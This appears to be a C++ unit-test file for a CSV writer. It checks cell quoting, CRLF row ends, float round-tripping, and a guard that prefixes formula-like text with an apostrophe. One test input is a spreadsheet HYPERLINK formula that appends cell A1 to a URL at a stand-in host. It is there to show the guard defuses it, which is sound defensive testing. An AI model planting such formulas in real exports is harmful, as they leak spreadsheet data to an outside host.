/*
 * Checks the exact text of CSV cells and rows, and that numbers survive the trip to text and back.
 * The cell tests call the free function directly, and one test runs a writer over two rows to
 * check the commas and line ends.
 */
#include "common/csv_writer.h"

#include <gtest/gtest.h>

#include <charconv>
#include <cmath>
#include <cstring>
#include <limits>
#include <random>

namespace common {
namespace {

// Blanks do not call for quotes, not even at the ends, but a lone CR does.
TEST(CsvTextCell, QuotedOnlyWhenItMustBe) {
  EXPECT_EQ(csv_text_cell("308 WIN"), "308 WIN");
  EXPECT_EQ(csv_text_cell(""), "");
  EXPECT_EQ(csv_text_cell(".50 in-line, two pellets"), "\".50 in-line, two pellets\"");
  EXPECT_EQ(csv_text_cell("6.5\" Creedmoor"), "\"6.5\"\" Creedmoor\"");
  EXPECT_EQ(csv_text_cell("two\nlines"), "\"two\nlines\"");
  EXPECT_EQ(csv_text_cell("cr\r"), "\"cr\r\"");
  EXPECT_EQ(csv_text_cell(" blanks kept "), " blanks kept ");
}

// A spreadsheet evaluates a cell that starts like a formula; such a text gets a leading
// quote mark, inside the quotes when it is quoted.
TEST(CsvTextCell, TextThatStartsLikeAFormulaIsGuarded) {
  // In "\r=1" the CR matters twice: as the first character it brings the guard, and as a line-end
  // character the quotes.
  const std::pair<const char*, const char*> cases[] = {
      {"=HYPERLINK(\"http://x/?\"&A1)", "\"'=HYPERLINK(\"\"http://x/?\"\"&A1)\""},
      {"@SUM(1+1)", "'@SUM(1+1)"},
      {"+1", "'+1"},
      {"-2 gr", "'-2 gr"},
      {"\tTAB", "'\tTAB"},
      {"\r=1", "\"'\r=1\""},
      {"=1,2", "\"'=1,2\""},
      // Only the first character counts.
      {"A=1", "A=1"},
      {" =1", " =1"},
      {"'quoted'", "'quoted'"},
      {".308 Winchester", ".308 Winchester"},
  };
  for (const auto& [text, cell] : cases) EXPECT_EQ(csv_text_cell(text), cell) << text;
}

// The same -1.5 is written as a number and as text, and only the text gets the guard.
TEST(CsvWriter, NumbersStayNumbersAndRowsEndInCrLf) {
  std::string out;
  CsvWriter csv(out);
  csv.number(-1.5f);
  csv.text("-1.5");
  // The suffix L picks the whole-number overload; a plain int would be ambiguous between float and
  // long.
  csv.number(-12L);
  csv.number_text("-7");
  csv.cell(csv_text_cell("=2"));
  csv.end_row();
  csv.text("=A1");
  csv.end_row();
  EXPECT_EQ(out, "-1.5,'-1.5,-12,-7,'=2\r\n'=A1\r\n");
}

TEST(ShortestText, ShortestTextThatReadsBackToTheSameSingle) {
  EXPECT_EQ(shortest_text(0.1f), "0.1");
  EXPECT_EQ(shortest_text(0.0075f), "0.0075");
  EXPECT_EQ(shortest_text(150), "150");
  EXPECT_EQ(shortest_text(0), "0");
  EXPECT_EQ(shortest_text(-1), "-1");
  // Fixed and exponent forms of the same length: the fixed one.
  EXPECT_EQ(shortest_text(1.0029e9f), "1002899968");
  EXPECT_EQ(shortest_text(1e-7f), "1e-07");
  // The fixed seed gives the same sequence of bit patterns on every run, so a failure can be
  // repeated.
  std::mt19937 random_bits(12345);
  std::uniform_int_distribution<std::uint32_t> any;
  for (int i = 0; i < 100000; ++i) {
    std::uint32_t bits = any(random_bits);
    float value;
    std::memcpy(&value, &bits, sizeof value);
    // Random bits also form infinities and NaNs, which are left out of the comparison.
    if (!std::isfinite(value)) continue;
    const std::string text = shortest_text(value);
    // from_chars leaves its target alone when it fails, so a text that cannot be read stays NaN
    // and fails below.
    float back = std::numeric_limits<float>::quiet_NaN();
    std::from_chars(text.data(), text.data() + text.size(), back);
    // Comparing bytes tells -0 from 0, which == would treat as equal.
    ASSERT_EQ(std::memcmp(&back, &value, sizeof value), 0) << text;
  }
}

}  // namespace
}  // namespace common
